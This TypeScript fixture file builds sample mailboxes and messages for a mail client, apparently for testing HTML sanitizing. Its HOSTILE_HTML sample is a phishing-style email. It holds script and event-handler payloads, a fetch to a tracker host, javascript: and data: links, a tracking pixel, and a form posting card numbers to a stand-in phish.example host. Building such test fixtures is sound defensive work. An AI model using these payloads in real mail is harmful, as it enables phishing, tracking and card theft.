/**
 * Sample mailboxes. Every signed-in user gets the same two: a work mailbox with
 * its folders and a few messages (a plain-text one, one with attachments, one
 * sent, and a hostile HTML one full of scripts, trackers, remote pictures,
 * forms and links that must never run or load on their own), and a second
 * mailbox whose last connection failed.
 */
import { makePdf, makePng } from './messages_media.ts';

/**
 * The body holds the file's raw bytes in memory, not base64 or a path, so its length is the file's
 * size. The type is given by hand for each sample and is not worked out from the filename.
 */
export interface SampleAttachment {
  filename: string;
  type: string;
  body: Buffer;
}

/**
 * One message as a mailbox would hold it. Mail and mailbox are tied only by position and folder
 * name, and the compiler checks neither, so a change to the mailbox list has to be carried over
 * here by hand.
 */
export interface SampleMail {
  /** Index of the mailbox in `SAMPLE_MAILBOXES`. */
  box: number;
  /**
   * Has to match an entry in the folders of the mailbox that box points to, letter for letter. The
   * two mailboxes name their folders differently: sent mail is "INBOX.Sent" in the first and
   * "Sent" in the second.
   */
  folder: string;
  /**
   * Set separately from the folder: the sample filed under "INBOX.Sent" has to say 'out' itself,
   * since nothing derives one from the other.
   */
  direction: 'in' | 'out';
  fromName: string;
  fromEmail: string;
  toEmail: string;
  ccEmail: string;
  subject: string;
  bodyHtml: string;
  /**
   * Filled in for the HTML samples too, as a short plain version of the same message.
   */
  bodyText: string;
  /** How long before the data was made it arrived, in minutes. */
  minutesAgo: number;
  seen: boolean;
  starred: boolean;
  /**
   * Written with its angle brackets, in the form of the Message-ID header.
   */
  messageId: string;
  attachments: SampleAttachment[];
}

/**
 * One mail account of the signed-in user. Its place in the list below is its identity, because the
 * messages refer to it by index.
 */
export interface SampleMailbox {
  /** The local part; the address is "<local>@tavrin-mail.test". */
  local: string;
  displayName: string;
  signature: string;
  /**
   * True for one of the two samples. The type does not enforce a single default, so moving it
   * means changing both entries.
   */
  isDefaultSend: boolean;
  /**
   * Null when the last connection worked, otherwise the text of the failure.
   */
  lastError: string | null;
  /**
   * Full folder names in a flat list. A dot marks nesting, as in "INBOX.Sent", while "Receipts"
   * stands beside INBOX at the top level.
   */
  folders: string[];
}

/**
 * The .test ending is reserved for testing, so these addresses can never belong to a real mail
 * domain. The sent sample spells the domain out again in its messageId, which does not follow a
 * change made here.
 */
export const MAIL_DOMAIN = 'tavrin-mail.test';

/**
 * The order matters: sample mail finds its mailbox by index, 0 for sales and 1 for support. Add
 * new mailboxes at the end, or the existing messages move to another one.
 */
export const SAMPLE_MAILBOXES: readonly SampleMailbox[] = [
  {
    local: 'sales',
    displayName: 'Tavrin Sales',
    signature: 'Tavrin Trading\nKampala · Nairobi · Dubai',
    isDefaultSend: true,
    lastError: null,
    folders: ['INBOX', 'INBOX.Sent', 'INBOX.Drafts', 'INBOX.Junk', 'INBOX.Trash', 'Receipts'],
  },
  {
    local: 'support',
    displayName: '',
    signature: '',
    isDefaultSend: false,
    lastError: 'Login failed: the mail server refused the password',
    folders: ['INBOX', 'Sent'],
  },
];

/**
 * Mail that tries everything a hostile sender might: scripts, event handlers,
 * a refresh to another site, a base address, a tracking pixel and remote
 * pictures, a remote style sheet and fonts, frames, a form, plug-ins, and links
 * to javascript:, data: and other windows.
 */
export const HOSTILE_HTML = [
  '<html><head>',
  '<meta http-equiv="refresh" content="0;url=https://phish.example/login">',
  '<base href="https://phish.example/">',
  '<link rel="stylesheet" href="https://tracker.example/style.css">',
  '<style>@import url(https://tracker.example/import.css);',
  '.hero{background:url(https://tracker.example/hero.png);padding:8px}',
  '@font-face{font-family:Spy;src:url(https://tracker.example/font.woff)}',
  'h2{font-family:Spy,sans-serif}</style>',
  "<script>alert('script ran');fetch('https://tracker.example/script');</script>",
  '</head><body onload="alert(\'onload ran\')">',
  '<div class="hero"><h2>Your parcel is waiting</h2></div>',
  '<p>Hello, your order <b>#4471</b> is ready for collection.</p>',
  '<p><a href="javascript:alert(\'link ran\')">Track with script</a></p>',
  '<p><a href="https://parcels.example/track?id=4471">Open the tracking page</a></p>',
  '<p><a href="mailto:help@parcels.example">Write to the parcel desk</a></p>',
  '<p><a href="data:text/html,%3Cscript%3Ealert(1)%3C/script%3E">Data link</a></p>',
  '<p><a href="https://parcels.example/top" target="_top">Top window link</a></p>',
  '<img src="https://tracker.example/open.gif?u=7" width="1" height="1" alt="">',
  '<img src="https://images.example/banner.png" alt="Parcel banner" width="300" height="80">',
  '<img src="cid:logo@parcels.example" alt="Logo">',
  '<img src="x" onerror="alert(\'onerror ran\')" alt="">',
  '<div style="background-image:url(\'https://tracker.example/bg.png\')">Stamped</div>',
  '<iframe src="https://phish.example/frame"></iframe>',
  '<form action="https://phish.example/steal" method="post">',
  '<input name="card" placeholder="Card number"><button type="submit">Confirm</button></form>',
  '<object data="https://phish.example/x.swf"></object>',
  '<embed src="https://phish.example/x.swf">',
  '<svg onload="alert(\'svg ran\')"><script>alert(2)</script></svg>',
  '<p>Regards,<br>The parcel desk</p>',
  '</body></html>',
].join('\n');

/**
 * Ordinary formatted mail for contrast with the hostile one: inline styles, a table and a
 * quotation, but no script, link or remote picture. What a reader strips from the hostile mail can
 * be compared with what it should keep here.
 */
const kNewsletterHtml = [
  '<div style="font-family:Georgia,serif">',
  '<h1 style="color:#1f6f5c">May price update</h1>',
  '<p>Air freight from Dubai is <b>$ 9.00 per kg</b> this month.</p>',
  '<table border="1" cellpadding="4"><tr><th>Route</th><th>Per kg</th></tr>',
  '<tr><td>Dubai - Kampala</td><td>$ 9.00</td></tr>',
  '<tr><td>Dubai - Nairobi</td><td>$ 8.50</td></tr></table>',
  '<blockquote>Prices hold for 7 days.</blockquote>',
  '</div>',
].join('');

/**
 * Builds new message objects and attachment bytes on each call, so a caller that changes one
 * result does not affect the next. Within one result, the messages without attachments of their
 * own share the single empty array from base; pushing into one of them would show up in the
 * others.
 */
export function sampleMails(): SampleMail[] {
  // Repeats the local part of the first mailbox by hand, so renaming that mailbox means changing
  // this line too.
  const me = `sales@${MAIL_DOMAIN}`;
  // Defaults for an unread incoming message in the first mailbox. Each message spreads this first
  // and then lists its own fields, which win because they come later. The 'as const' keeps
  // direction as the literal 'in'; as a plain string it would not fit SampleMail.
  const base = {
    box: 0,
    folder: 'INBOX',
    direction: 'in' as const,
    toEmail: me,
    ccEmail: '',
    bodyHtml: '',
    seen: false,
    starred: false,
    attachments: [] as SampleAttachment[],
  };
  // The list is not in order of time, so a caller that needs newest first has to sort by
  // minutesAgo. The ages are products of minutes: 60 * 26 is 1560, or 26 hours, and 60 * 24 * 40
  // is 57600, or 40 days. Fields that belong together are overridden together, such as box and
  // toEmail in the support message.
  return [
    {
      ...base,
      fromName: 'Parcel Desk',
      fromEmail: 'desk@parcels.example',
      subject: 'Your parcel is waiting',
      bodyHtml: HOSTILE_HTML,
      bodyText: 'Hello, your order #4471 is ready for collection.',
      minutesAgo: 12,
      messageId: '<hostile-4471@parcels.example>',
    },
    {
      ...base,
      fromName: 'Amina Okello',
      fromEmail: 'amina.okello@client.example',
      ccEmail: 'accounts@client.example',
      subject: 'Invoice for order 4471',
      bodyText:
        'Hello,\n\nPlease find the invoice and a photo of the goods attached.\n\nThank you,\nAmina',
      minutesAgo: 95,
      starred: true,
      messageId: '<inv-4471@client.example>',
      attachments: [
        { filename: 'Invoice 4471.pdf', type: 'application/pdf', body: makePdf() },
        {
          filename: 'goods.png',
          type: 'image/png',
          body: makePng(64, 48, () => [31, 111, 92, 255]),
        },
        {
          filename: 'notes.txt',
          type: 'text/plain',
          body: Buffer.from('Two dresses, one tote bag.\n', 'utf8'),
        },
      ],
    },
    {
      ...base,
      fromName: 'Freight Team',
      fromEmail: 'freight@tavrin-partners.example',
      subject: 'May price update',
      bodyHtml: kNewsletterHtml,
      bodyText: 'Air freight from Dubai is $ 9.00 per kg this month.',
      minutesAgo: 60 * 26,
      seen: true,
      messageId: '<prices-may@tavrin-partners.example>',
    },
    {
      ...base,
      fromName: '',
      fromEmail: 'noreply@bank.example',
      subject: '',
      bodyText: 'Your statement is ready.',
      minutesAgo: 60 * 24 * 40,
      seen: true,
      messageId: '',
    },
    {
      ...base,
      folder: 'INBOX.Sent',
      direction: 'out',
      fromName: 'Tavrin Sales',
      fromEmail: me,
      toEmail: 'amina.okello@client.example',
      subject: 'Re: Quotation Q-1042',
      bodyText: 'Hello Amina,\n\nThe quotation is attached to the chat.\n',
      minutesAgo: 60 * 30,
      seen: true,
      messageId: '<q1042-reply@tavrin-mail.test>',
    },
    {
      ...base,
      folder: 'Receipts',
      fromName: 'Mobile Money',
      fromEmail: 'receipts@momo.example',
      subject: 'Payment received',
      bodyText: 'You received UGX 250,000 from Amina Okello.',
      minutesAgo: 60 * 50,
      messageId: '<r-1@momo.example>',
    },
    {
      ...base,
      box: 1,
      toEmail: `support@${MAIL_DOMAIN}`,
      fromName: 'Omar Haddad',
      fromEmail: 'omar@warehouse.example',
      subject: 'Scanner batteries',
      bodyText: 'We need two spare batteries for the scanners.',
      minutesAgo: 200,
      messageId: '<bat@warehouse.example>',
    },
  ];
}
